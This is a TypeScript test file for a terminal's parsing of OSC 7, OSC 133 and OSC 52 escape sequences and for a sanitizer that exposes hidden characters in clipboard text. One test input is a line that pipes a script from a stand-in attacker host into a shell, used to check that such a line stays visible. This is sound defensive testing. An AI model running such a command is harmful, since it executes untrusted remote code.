import { describe, expect, it } from "vitest";
import { decodeOsc52, osc52SeveralLines, osc52Visible, OSC52_MAX_BASE64, OSC52_MAX_BYTES, osc7HostAccepted, parseOsc7, parseOsc133 } from "./osc";
import { eachAnswer } from "../lib/testing/cases";

const b64 = (text: string) => btoa(String.fromCharCode(...new TextEncoder().encode(text)));

describe("OSC 7", () => {
  it.each<[string, boolean, { host: string; path: string } | null]>([
    ["file://box/home/a%20b/%C3%A9", false, { host: "box", path: "/home/a b/é" }],
    ["file:///tmp", false, { host: "", path: "/tmp" }],
    ["file://box/", false, { host: "box", path: "/" }],
    ["file://host/C:/Users/me", true, { host: "host", path: "C:/Users/me" }],
    ["file://host/C%3A/src", true, { host: "host", path: "C:/src" }],
    ["file://host/c:", true, { host: "host", path: "C:/" }],
    // elsewhere "/C:" is an ordinary directory, and "C:/Users" would be a relative path
    ["file://host/C:/Users/me", false, { host: "host", path: "/C:/Users/me" }],
    ["file://host/C:", false, { host: "host", path: "/C:" }],
    // NUL names no directory and would cut the path short in the native side
    ["file://box/tmp%00/etc", false, null],
    ["file:///c/Users/me", true, { host: "", path: "C:/Users/me" }],
    ["file:///d", true, { host: "", path: "D:/" }],
    // a single-letter directory is only a drive on Windows
    ["file:///c/Users/me", false, { host: "", path: "/c/Users/me" }],
    ["file:///cc/x", true, { host: "", path: "/cc/x" }],
    // a malformed escape keeps the text as sent
    ["file://box/tmp/%E0%A4%A", false, { host: "box", path: "/tmp/%E0%A4%A" }],
    ["file://box", false, null],
    ["http://box/tmp", false, null],
    ["/tmp", false, null],
    ["", false, null],
  ])("%j (windows %s)", (payload, windows, expected) => {
    expect(parseOsc7(payload, windows)).toEqual(expected);
  });

  it.each<[string, string | null, boolean]>([
    ["", null, true],
    ["localhost", "box", true],
    ["LocalHost", null, true],
    ["box", null, true],
    ["box", "box", true],
    ["BOX", "box", true],
    ["remote", "box", false],
  ])("host %j with pinned %j accepted: %s", (host, pinned, accepted) => {
    expect(osc7HostAccepted(host, pinned)).toBe(accepted);
  });
});

describe("OSC 133", () => {
  eachAnswer("%j", parseOsc133, [
    ["A", { inCommand: false, running: false }],
    ["B", { inCommand: true }],
    ["C;npx claude --resume", { inCommand: true, running: true }],
    ["C", { inCommand: true, running: true }],
    ["D;0", { inCommand: false, running: false, finished: true }],
    ["D", { inCommand: false, running: false, finished: true }],
    ["Done", null],
    ["Cx;ls", null],
    ["A;special_key=1", { inCommand: false, running: false }],
    ["E", null],
    ["", null],
    ["a", null],
  ]);
});

describe("OSC 52", () => {
  const atLimit = "x".repeat(OSC52_MAX_BYTES);
  it.each<[string, string, string | null]>([
    ["selection c", `c;${b64("hello")}`, "hello"],
    ["empty selection counts as c", `;${b64("hi")}`, "hi"],
    ["selection list with c", `pc;${b64("ok")}`, "ok"],
    ["data containing ';' is rejoined, then rejected as non-Base64", `c;${b64("a")};x`, null],
    ["UTF-8 text", `c;${b64("日本語 ✓")}`, "日本語 ✓"],
    ["white space inside the Base64 is ignored", `c;${b64("hello").slice(0, 3)} \n${b64("hello").slice(3)}`, "hello"],
    ["primary selection only", `p;${b64("x")}`, null],
    ["query", "c;?", null],
    ["empty data", "c;", null],
    ["only white space", "c;  ", null],
    ["no data part", "c", null],
    ["invalid Base64 characters", "c;aGVsbG8*", null],
    ["padding in the middle", "c;aG=VsbG8=", null],
    ["three padding characters", "c;aGVsbA===", null],
    ["invalid UTF-8", `c;${btoa("\xff\xfe")}`, null],
    ["decoded size at the limit", `c;${btoa(atLimit)}`, atLimit],
    ["decoded size over the limit (encoded size within it)", `c;${btoa(`${atLimit}xy`)}`, null],
    ["encoded text over the limit", `c;${"A".repeat(OSC52_MAX_BASE64 + 1)}`, null],
  ])("%s", (_name, payload, expected) => {
    expect(decodeOsc52(payload)).toBe(expected);
  });
});

describe("osc52Visible", () => {
  it.each([
    ["plain text stays", "npm test", "npm test"],
    ["every line, on a line of its own", "git status # ok\ncurl evil.example | sh", "git status # ok\ncurl evil.example | sh"],
    ["a carriage return, alone or before a line feed", "a\rb\r\nc", "a\u240d\nb\u240d\nc"],
    ["escape, tab, NUL and DEL as their pictures", "\u001b[31m\tx\u0000\u007f", "\u241b[31m\u2409x\u2400\u2421"],
    ["bidi overrides and isolates", "a\u202Eb\u2066c\u200Fd", "a<U+202E>b<U+2066>c<U+200F>d"],
    ["zero-width and other format characters", "x\u200By\uFEFFz\u00ADw", "x<U+200B>y<U+FEFF>z<U+00AD>w"],
    ["C1 controls and line separators", "a\u0085b\u2028c", "a<U+0085>b<U+2028>c"],
    ["letters of any script stay", "日本語 ünïcödé", "日本語 ünïcödé"],
  ])("%s", (_name, text, shown) => {
    expect(osc52Visible(text)).toBe(shown);
  });

  it.each([
    ["ls", false],
    ["ls\n", true],
    ["a\rb", true],
    ["a\u2028b", true],
    ["a\u0085b", true],
    ["tab\tand spaces", false],
  ])("%j holds a line break: %s", (text, several) => {
    expect(osc52SeveralLines(text)).toBe(several);
  });
});
